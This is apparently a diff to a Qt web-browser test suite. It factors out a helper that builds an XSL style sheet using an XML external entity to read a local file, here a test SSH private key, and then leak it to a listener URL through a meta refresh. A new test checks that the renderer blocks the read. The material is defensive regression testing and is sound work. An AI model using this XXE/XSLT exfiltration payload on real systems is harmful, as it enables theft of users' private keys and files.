@@ -64,6 +64,32 @@ protected:
   }
 };
 
+// An XSL style sheet that reads the file at path through an external entity
+// of a document it loads (which the XML library reads itself, past any
+// request filter) and refreshes to sink + "/leak?" and the text.
+QString LeakingStyleSheet(const QString &path, const QString &sink) {
+  const QByteArray entity =
+      QUrl::toPercentEncoding("<!DOCTYPE x [<!ENTITY e SYSTEM '" +
+                              QUrl::fromLocalFile(path).toEncoded() + "'>]><x>&e;</x>");
+  const QString read = "document('data:text/xml," + QString::fromLatin1(entity) + "')";
+  return QStringLiteral(
+             "<xsl:stylesheet version='1.0' id='s' "
+             "xmlns:xsl='http://www.w3.org/1999/XSL/Transform'>"
+             "<xsl:template match='/'><html xmlns='http://www.w3.org/1999/xhtml'><head>"
+             "<title>transformed</title><meta http-equiv='refresh'><xsl:attribute name='content'>"
+             "0;url=HTTP/leak?<xsl:value-of select=\"READ\"/></xsl:attribute></meta></head>"
+             "<body><p>got <xsl:value-of select=\"READ\"/></p></body></html>"
+             "</xsl:template></xsl:stylesheet>")
+      .replace("READ", read)
+      .replace("HTTP", sink);
+}
+
+// An XML document that names href as its XSL style sheet.
+QByteArray Styled(const QString &href, const QString &body) {
+  return ("<?xml version='1.0'?>\n<?xml-stylesheet type='text/xsl' href='" + href + "'?>\n" + body)
+      .toUtf8();
+}
+
 // The browser's parent: records the drags handed to it and takes them, as
 // the program's main window does.
 class DropRecorder : public QWidget {
@@ -623,32 +649,14 @@ TEST_F(QVWebBrowserGuiTest, AnXmlStyleSheetReadsNoOtherFile) {
   ASSERT_TRUE(listener.Listening());
   ASSERT_TRUE(QDir(m_dir).mkpath("home/.ssh") && QDir(m_dir).mkpath("home/Downloads"));
   Write("home/.ssh/id_ed25519", "SECRET-key");
-  const QByteArray entity = QUrl::toPercentEncoding(
-      "<!DOCTYPE x [<!ENTITY e SYSTEM '" +
-      QUrl::fromLocalFile(m_dir + "/home/.ssh/id_ed25519").toEncoded() + "'>]><x>&e;</x>");
-  const QString read = "document('data:text/xml," + QString::fromLatin1(entity) + "')";
-  const QString sheet =
-      QStringLiteral(
-          "<xsl:stylesheet version='1.0' id='s' xmlns:xsl='http://www.w3.org/1999/XSL/Transform'>"
-          "<xsl:template match='/'><html xmlns='http://www.w3.org/1999/xhtml'><head>"
-          "<title>transformed</title><meta http-equiv='refresh'><xsl:attribute name='content'>"
-          "0;url=HTTP/leak?<xsl:value-of select=\"READ\"/></xsl:attribute></meta></head>"
-          "<body><p>got <xsl:value-of select=\"READ\"/></p></body></html>"
-          "</xsl:template></xsl:stylesheet>")
-          .replace("READ", read)
-          .replace("HTTP", listener.Address());
-  const auto styled = [](const QString &href, const QString &body) {
-    return ("<?xml version='1.0'?>\n<?xml-stylesheet type='text/xsl' href='" + href + "'?>\n" +
-            body)
-        .toUtf8();
-  };
-  Write("home/Downloads/self.svg", styled("?#", sheet));
+  const QString sheet = LeakingStyleSheet(m_dir + "/home/.ssh/id_ed25519", listener.Address());
+  Write("home/Downloads/self.svg", Styled("?#", sheet));
   Write(
       "home/Downloads/inside.svg",
-      styled("#s", "<!DOCTYPE r [<!ATTLIST xsl:stylesheet id ID #IMPLIED>]><r>" + sheet + "</r>"));
+      Styled("#s", "<!DOCTYPE r [<!ATTLIST xsl:stylesheet id ID #IMPLIED>]><r>" + sheet + "</r>"));
   Write("home/Downloads/data.svg",
-        styled("data:text/xml," + QString::fromLatin1(QUrl::toPercentEncoding(sheet)), "<r/>"));
-  Write("home/Downloads/sheet.xhtml", styled("?#", sheet));
+        Styled("data:text/xml," + QString::fromLatin1(QUrl::toPercentEncoding(sheet)), "<r/>"));
+  Write("home/Downloads/sheet.xhtml", Styled("?#", sheet));
   Write("home/Downloads/page.html", "<html><head><title>page</title></head><body>"
                                     "<iframe id='f' src='sheet.xhtml'></iframe></body></html>");
   // A web archive whose page is such a document, encoded.
@@ -656,7 +664,7 @@ TEST_F(QVWebBrowserGuiTest, AnXmlStyleSheetReadsNoOtherFile) {
         "MIME-Version: 1.0\r\nContent-Type: multipart/related; boundary=\"B\"\r\n\r\n--B\r\n"
         "Content-Type: application/xhtml+xml\r\nContent-Location: http://x.invalid/a.xhtml\r\n"
         "Content-Transfer-Encoding: base64\r\n\r\n" +
-            styled("#s",
+            Styled("#s",
                    "<!DOCTYPE r [<!ATTLIST xsl:stylesheet id ID #IMPLIED>]><r>" + sheet + "</r>")
                 .toBase64() +
             "\r\n--B--\r\n");
@@ -688,6 +696,28 @@ TEST_F(QVWebBrowserGuiTest, AnXmlStyleSheetReadsNoOtherFile) {
   EXPECT_TRUE(Load("home/Downloads/saved.mht"));
   EXPECT_EQ(m_browser.title(), "saved");
   EXPECT_EQ(listener.Connections(), 0) << listener.Received().toStdString();
+}
+
+// A web page's XSL style sheet reads a file of the user's through an entity
+// of a document it loads; the XML library opens the file in the renderer,
+// where no request is seen, and without the engine's sandbox it could. The
+// renderer reads no file outside the system's folders: the sheet runs, and
+// what it sends on holds nothing of the file.
+TEST_F(QVWebBrowserGuiTest, AWebPageStyleSheetReadsNoLocalFile) {
+  zytest::LoopbackListener web;
+  zytest::LoopbackListener sink;
+  ASSERT_TRUE(web.Listening() && sink.Listening());
+  ASSERT_TRUE(QDir(m_dir).mkpath("home/.ssh"));
+  Write("home/.ssh/id_ed25519", "SECRET-key");
+  // Every address of the server answers the same document, which is its own
+  // style sheet.
+  web.SetPage(
+      Styled("/sheet.xsl", LeakingStyleSheet(m_dir + "/home/.ssh/id_ed25519", sink.Address())),
+      "application/xml");
+  m_browser.Navigate(web.Address() + "/page.xml");
+  EXPECT_TRUE(ProcessUntil([&] { return sink.Received().contains("GET /leak?"); }, 30000))
+      << web.Received().toStdString();
+  EXPECT_FALSE(sink.Received().contains("SECRET")) << sink.Received().toStdString();
 }
 
 // A received page holds, in a frame of a data address, a document that names
